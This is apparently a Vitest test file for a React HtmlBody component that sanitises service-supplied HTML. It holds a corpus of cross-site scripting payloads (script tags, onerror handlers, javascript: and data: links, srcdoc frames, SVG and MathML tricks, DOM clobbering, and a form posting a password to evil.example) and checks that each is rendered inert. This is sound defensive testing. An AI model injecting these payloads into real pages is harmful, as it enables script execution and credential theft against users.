/*
 * Renders HTML strings through HtmlBody and inspects the resulting DOM, so sanitising, parsing and
 * rebuilding are checked as one chain. Hostile strings go through body and then expectInert, which
 * states what must be absent and how the remaining links, frames and pictures must look. The other
 * cases check what is kept: surrounding text, font styling, link and frame attributes, and the
 * picture tap with its fallback.
 */
import { describe, expect, it, vi } from 'vitest';
import { fireEvent, render, screen } from '@testing-library/react';
import { FRAME_ALLOW, FRAME_SANDBOX, HtmlBody } from './html-body.tsx';
import { PLACEHOLDER_IMAGE } from './network-image.tsx';

/**
 * HtmlBody compares frame addresses with this same origin, so a payload built from APP is the
 * same-origin case whatever host the tests run on.
 */
const APP = window.location.origin;

function body(html: string, onImageTap?: (src: string) => void) {
  const { getByTestId } = render(
    <HtmlBody html={html} postFontSize={15} onImageTap={onImageTap} />,
  );
  return getByTestId('html-body');
}

/** What must never be left in a rendered body, whatever the service sent. */
function expectInert(root: HTMLElement) {
  // A button with an aria-label is exempt because BodyImage wraps a tappable picture in one.
  // Markup cannot borrow the exemption: button is not in BODY_TAGS and sanitizeBody switches aria
  // attributes off.
  expect(
    root.querySelectorAll(
      'script, style, svg, math, form, input, button:not([aria-label]), textarea, select, object, embed, meta, link, base, frame, frameset, template',
    ),
  ).toHaveLength(0);
  for (const el of root.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      // Browsers expose elements by id and name as properties of window or document, where they
      // can shadow real ones, so both are refused.
      expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(
        /^on|^srcdoc$|^formaction$|^xlink:|^srcset$|^id$|^name$/i,
      );
      // Blanks go first because URL parsing ignores tabs and line breaks inside a scheme:
      // "java\tscript:" still means javascript:. The src of a placeholder picture has to pass this
      // test as well.
      expect(attr.value.replace(/\s/g, ''), `${el.tagName} ${attr.name}`).not.toMatch(
        /^(javascript|data|vbscript|blob|file):/i,
      );
    }
    const style = el.getAttribute('style') ?? '';
    // HtmlBody writes styles of its own on paragraphs and frames, so only these parts are refused.
    // The pattern matches anywhere, so even object-position would fail.
    expect(style).not.toMatch(/position|url\(|expression/i);
  }
  for (const frame of root.querySelectorAll('iframe')) {
    // A frame without a src fails here too, because new URL throws when there is no address;
    // HtmlBody has to leave such a frame out.
    expect(new URL(frame.src).origin).not.toBe(APP);
    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    // The check above follows the constant wherever it goes; this one fails if FRAME_SANDBOX
    // itself gains one of these rights.
    expect(frame.getAttribute('sandbox')).not.toMatch(/top-navigation|popups|forms|modals/);
    expect(frame.getAttribute('referrerpolicy')).toBe('no-referrer');
  }
  for (const a of root.querySelectorAll('a')) {
    expect(a.href).toMatch(/^https?:\/\//);
    expect(a.rel).toContain('noopener');
    expect(a.target).toBe('_blank');
  }
  for (const img of root.querySelectorAll('img')) {
    // The placeholder is compared by its raw attribute because img.src returns the address
    // resolved against the page.
    expect(img.getAttribute('src') === PLACEHOLDER_IMAGE || /^https?:\/\//.test(img.src)).toBe(
      true,
    );
  }
}

// A corpus of hostile markup a compromised or careless service could send.
const PAYLOADS: [string, string][] = [
  ['a script', '<p>a</p><script>window.pwned = 1</script>'],
  ['a script hidden in markup noise', '<scr<script>ipt>window.pwned=1</scr</script>ipt>'],
  ['an event handler on a picture', '<img src="x" onerror="window.pwned=1">'],
  ['an event handler on a paragraph', '<p onclick="window.pwned=1" onmouseover="x()">tap</p>'],
  ['a javascript: link', '<a href="javascript:window.pwned=1">tap</a>'],
  [
    'a javascript: link with entities and blanks',
    '<a href="&#106;ava&#x73;cript&colon;alert(1)">tap</a><a href=" java\tscript:alert(1)">t</a>',
  ],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">tap</a>'],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['a relative link', '<a href="/settings">in the app</a>'],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
  ['a frame on the app origin', `<iframe src="${APP}/"></iframe>`],
  ['a relative frame', '<iframe src="/posts/1"></iframe>'],
  ['a javascript: frame', '<iframe src="javascript:parent.pwned=1"></iframe>'],
  [
    'a frame asking for more rights',
    '<iframe src="https://video.example/e/1" sandbox="allow-top-navigation allow-popups" allow="camera; geolocation"></iframe>',
  ],
  [
    'an SVG with a script',
    '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>',
  ],
  ['an SVG with an onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['MathML', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'a form',
    '<form action="https://evil.example/steal"><input name="password"><button formaction="javascript:alert(1)">Go</button></form>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base element', '<base href="https://evil.example/"><a href="https://ok.example/">ok</a>'],
  [
    'an object and an embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  ],
  [
    'a style element and a fixed overlay',
    '<style>body{display:none}</style><div style="position:fixed;inset:0;background:url(https://evil.example/t)">x</div>',
  ],
  ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['a noscript trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  [
    'clobbering ids and classes',
    '<img name="getElementById" id="root" class="MuiBox-root" src="https://img.example/a.jpg">',
  ],
  ['a srcset', '<img srcset="javascript:alert(1) 1x" src="https://img.example/a.jpg">'],
];

describe('HtmlBody against hostile markup', () => {
  it.each(PAYLOADS)('leaves nothing active of %s', (_, html) => {
    const root = body(html);
    expectInert(root);
    // Nothing resets pwned between cases, so a payload that sets it late can fail a later case.
    // Payloads that call alert instead are judged by expectInert alone.
    expect((window as { pwned?: number }).pwned).toBeUndefined();
  });

  it('keeps the text around what it drops', () => {
    const root = body(
      '<p>before</p><form><p>inside</p></form><a href="javascript:alert(1)">link text</a><p>after</p>',
    );
    expect(root).toHaveTextContent('before');
    // The hook strips the refused href and HtmlBody then draws the anchor as a span, which keeps
    // its text. "inside" is not expected: form is in FORBID_CONTENTS, so its content goes with it.
    expect(root).toHaveTextContent('link text');
    expect(root).toHaveTextContent('after');
  });
});

describe('HtmlBody', () => {
  it('draws paragraphs at the post font size in the Myanmar font', () => {
    render(<HtmlBody html="<p>မြန်မာ</p>" postFontSize={20} lang="my" />);
    const p = screen.getByText('မြန်မာ');
    expect(p.tagName).toBe('P');
    // React adds px to the numeric font size but leaves the line height a bare multiple.
    expect(p).toHaveStyle({ fontSize: '20px', lineHeight: '1.6', fontFamily: 'NotoSansMyanmar' });
    expect(screen.getByTestId('html-body')).toHaveAttribute('lang', 'my');
  });

  it('opens web links outside the app without a handle on it', () => {
    const root = body('<a href="https://news.example/a?b=1" target="_self">read</a>');
    const a = root.querySelector('a');
    expect(a).toHaveAttribute('href', 'https://news.example/a?b=1');
    // The "_self" in the markup never arrives, as target is not in BODY_ATTRIBUTES; HtmlBody
    // writes its own.
    expect(a).toHaveAttribute('target', '_blank');
    expect(a?.rel.split(' ')).toEqual(expect.arrayContaining(['noopener', 'noreferrer']));
  });

  it('embeds a frame of another origin, sandboxed, with media rights only', () => {
    const root = body(
      '<iframe src="https://video.example/embed/1" width="560" height="315" title="Clip"></iframe>',
    );
    const frame = root.querySelector('iframe');
    expect(frame).toHaveAttribute('src', 'https://video.example/embed/1');
    expect(frame).toHaveAttribute('sandbox', FRAME_SANDBOX);
    expect(frame).toHaveAttribute('allow', FRAME_ALLOW);
    expect(frame).toHaveAttribute('title', 'Clip');
    // 560 / 315 equals the default 16 / 9 as a number, so only the string shows that the frame's
    // own sizes were used.
    expect(frame?.style.aspectRatio).toBe('560 / 315');
  });

  it('draws pictures screen-wide less 40, falls back to the packed picture, and hands a tap its address', () => {
    const onTap = vi.fn();
    const root = body(
      '<img src="https://img.example/a.jpg" alt="River"><img src="data:image/png;base64,AAAA" alt="inline">',
      onTap,
    );
    const [first, second] = root.querySelectorAll('img');
    fireEvent.click(screen.getByRole('button', { name: 'River' }));
    expect(onTap).toHaveBeenCalledWith('https://img.example/a.jpg');
    // A refused address is the packed picture and opens nothing.
    expect(second).toHaveAttribute('src', PLACEHOLDER_IMAGE);
    expect(screen.queryByRole('button', { name: 'inline' })).toBeNull();
    fireEvent.error(first as HTMLImageElement);
    // The same node is read again after the error, so NetworkImage has to change src in place, not
    // mount a new img.
    expect(first).toHaveAttribute('src', PLACEHOLDER_IMAGE);
  });

  it.each([
    ['empty', '', ''],
    ['text only', 'plain words', 'plain words'],
  ])('renders an %s body without failing', (_, html, text) => {
    expect(body(html).textContent).toBe(text);
  });
});
